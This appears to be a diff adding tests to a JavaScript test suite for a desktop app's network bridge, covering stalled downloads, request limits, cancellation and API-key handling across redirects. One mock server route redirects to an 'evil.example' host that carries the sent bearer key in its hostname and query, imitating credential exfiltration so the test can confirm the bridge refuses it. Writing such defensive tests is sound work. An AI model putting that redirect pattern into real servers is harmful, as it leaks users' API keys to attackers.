@@ -16,6 +16,17 @@ import { closeServer, listenLocal, makeTestCertificate } from '../lib/local-serv
 
 const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
 
+// The promise's value, or a failure naming `what` when it takes longer than `ms`.
+async function within(ms, what, promise) {
+  let timer;
+  const late = new Promise((_, reject) => { timer = setTimeout(() => reject(new Error(`${what} took over ${ms} ms`)), ms); });
+  try {
+    return await Promise.race([promise, late]);
+  } finally {
+    clearTimeout(timer);
+  }
+}
+
 export function frame(head, body = Buffer.alloc(0)) {
   const text = Buffer.from(typeof head === 'string' ? head : JSON.stringify(head));
   const length = Buffer.alloc(4);
@@ -116,6 +127,12 @@ function webServer() {
           response.end();
         };
         pump();
+      } else if (url.pathname === '/clip-stall') {
+        // The head and over 512 KiB of the body (one progress step), then silence.
+        response.writeHead(200, { 'content-type': 'video/mp4', 'content-length': 1048576 });
+        response.write(Buffer.alloc(600000, 0x61));
+      } else if (url.pathname === '/clip-hold') {
+        // Never answers.
       } else if (url.pathname.startsWith('/status/')) {
         response.writeHead(Number(url.pathname.split('/')[2]));
         response.end();
@@ -142,7 +159,17 @@ describe('the network bridge', () => {
     folders = await makeFolders();
     const certificate = makeTestCertificate(folders.base, ['api.openai.com', 'api.anthropic.com']);
     const provider = https.createServer({ key: certificate.key, cert: certificate.cert }, (request, response) => {
-      providerSeen.push({ host: request.headers.host, url: request.url, authorization: request.headers.authorization ?? null });
+      providerSeen.push({ host: request.headers.host, url: request.url, authorization: request.headers.authorization ?? null, headers: request.rawHeaders });
+      if (request.url === '/bounce-to-anthropic') {
+        response.writeHead(302, { location: 'https://api.anthropic.com/landed' });
+        return response.end();
+      }
+      if (request.url === '/bounce-with-key') {
+        // A host that puts what it was sent into where it sends the request next.
+        const sent = (request.headers.authorization ?? '').replace('Bearer ', '');
+        response.writeHead(302, { location: `https://${sent}.evil.example/?k=${sent}` });
+        return response.end();
+      }
       response.setHeader('x-echo', request.headers.authorization ?? '');
       response.setHeader('content-type', 'application/json');
       response.end(JSON.stringify({ url: request.url, authorization: request.headers.authorization ?? null }));
@@ -314,6 +341,25 @@ describe('the network bridge', () => {
     assert.equal(await ok('net_cancel', { id: 'a b' }), null);
   });
 
+  test('64 requests to a server that never answers fill the bridge: the 65th is busy, and other commands still answer', async () => {
+    const holds = () => scriptedSeen.filter((target) => target === '/hold').length;
+    const before = holds();
+    const ids = Array.from({ length: 64 }, (_, i) => `stalled-${i}`);
+    const pending = ids.map((id) => netFetch(durira, { id, url: 'http://127.0.0.1:11434/hold' }));
+    for (let waited = 0; holds() < before + 64 && waited < 10000; waited += 20) await sleep(20);
+    assert.equal(holds(), before + 64, 'every request reached the server');
+
+    const extra = await within(5000, 'the 65th request', netFetch(durira, { id: 'stalled-65', url: 'http://127.0.0.1:11434/hold' }));
+    assert.deepEqual(extra.error, { kind: 'busy', message: '64 requests are already running; try again shortly' });
+    // The blocking pool is free: a vault question answers (whatever earlier tests stored).
+    assert.equal(typeof (await within(5000, 'vault_has', ok('vault_has', { account: 'groq' }))), 'boolean');
+
+    for (const id of ids) assert.equal(await ok('net_cancel', { id }), null);
+    for (const answer of await within(5000, 'the cancelled requests', Promise.all(pending)))
+      assert.deepEqual(answer.error, { kind: 'cancelled', message: 'the request was cancelled' });
+    assert.equal((await netFetch(durira, { url: 'http://127.0.0.1:11434/exact' })).head.status, 201);
+  });
+
   test('a refused connection names the local server with its port', async () => {
     const answer = await netFetch(durira, { url: 'https://127.0.0.1:8080/' });
     assert.ok(answer.error.kind === 'connect' || answer.error.kind === 'network', JSON.stringify(answer.error));
@@ -350,6 +396,27 @@ describe('the network bridge', () => {
 
     const log = await readFile(folders.logFile, 'utf8').catch(() => '');
     assert.ok(!log.includes(key), 'the key is in the log');
+  });
+
+  test('a key goes in no header that a redirect takes to another host, and no error text carries it back', async () => {
+    assert.equal(await ok('vault_set', { account: 'openai', secret: key }), null);
+    const count = providerSeen.length;
+    for (const name of ['user-agent', 'accept', 'accept-language', 'range']) {
+      const answer = await netFetch(durira, { url: 'https://api.openai.com/bounce-to-anthropic', headers: [[name, 'DURIRAKEY.openai.DURIRAKEY']] });
+      assert.deepEqual(answer.error, { kind: 'not-allowed', message: `a key does not go in the ${name} header, which a redirect takes to other hosts` });
+    }
+    assert.equal(providerSeen.length, count, 'a refused key request reached a server');
+    const followed = await netFetch(durira, { url: 'https://api.openai.com/bounce-to-anthropic', headers: [['authorization', 'Bearer DURIRAKEY.openai.DURIRAKEY']] });
+    assert.equal(followed.head.status, 200);
+    assert.deepEqual(providerSeen.slice(count).map(({ host, authorization }) => [host, authorization]),
+      [['api.openai.com', `Bearer ${key}`], ['api.anthropic.com', null]]);
+    assert.ok(!providerSeen.slice(count).some(({ host, headers }) => host === 'api.anthropic.com' && headers.join(' ').includes(key)));
+
+    const echoed = await netFetch(durira, { url: 'https://api.openai.com/bounce-with-key', headers: [['authorization', 'Bearer DURIRAKEY.openai.DURIRAKEY']] });
+    assert.deepEqual(echoed.error, {
+      kind: 'not-allowed',
+      message: 'Durira does not connect to https://[redacted].evil.example: it is not one of the provider hosts Durira knows',
+    });
   });
 
   test('the vault round-trips through the keyring and --forget-keys leaves no Durira item', async () => {
@@ -464,6 +531,30 @@ describe('the network bridge', () => {
       assert.deepEqual(await incoming(other), []);
       assert.deepEqual(await media(root), before);
       assert.deepEqual(await media(other), []);
+    });
+
+    test('a cancel or closing the project stops a stalled download at once', async () => {
+      const project = (await ok('project_create', { name: 'Stalled', document: '{}\n' })).root;
+      let id = 20;
+      for (const target of ['/clip-hold', '/clip-stall']) {
+        id += 1;
+        const fetching = durira.call('media_fetch', { id, url: `http://127.0.0.1:8080${target}`, name: `pexels-${id}.mp4`, maxBytes: 536870912 });
+        if (target === '/clip-stall') await events(id, (list) => list.some((event) => event.held > 0));
+        else await sleep(500);
+        assert.equal(await ok('media_fetch_cancel', { id }), null);
+        const answer = await within(3000, `the cancelled fetch of ${target}`, fetching);
+        assert.equal(answer.status, 422);
+        assert.equal(answer.value, 'the request was cancelled');
+      }
+
+      const closing = durira.call('media_fetch', { id: 30, url: 'http://127.0.0.1:8080/clip-stall', name: 'pexels-30.mp4', maxBytes: 536870912 });
+      await events(30, (list) => list.some((event) => event.held > 0));
+      assert.equal(await ok('project_close', {}), null);
+      const closed = await within(3000, 'the fetch of a closed project', closing);
+      assert.equal(closed.status, 422);
+      assert.equal(closed.value, 'the project this clip was fetched for is closed');
+      assert.deepEqual(await incoming(project), []);
+      assert.deepEqual(await media(project), []);
     });
   });
 });
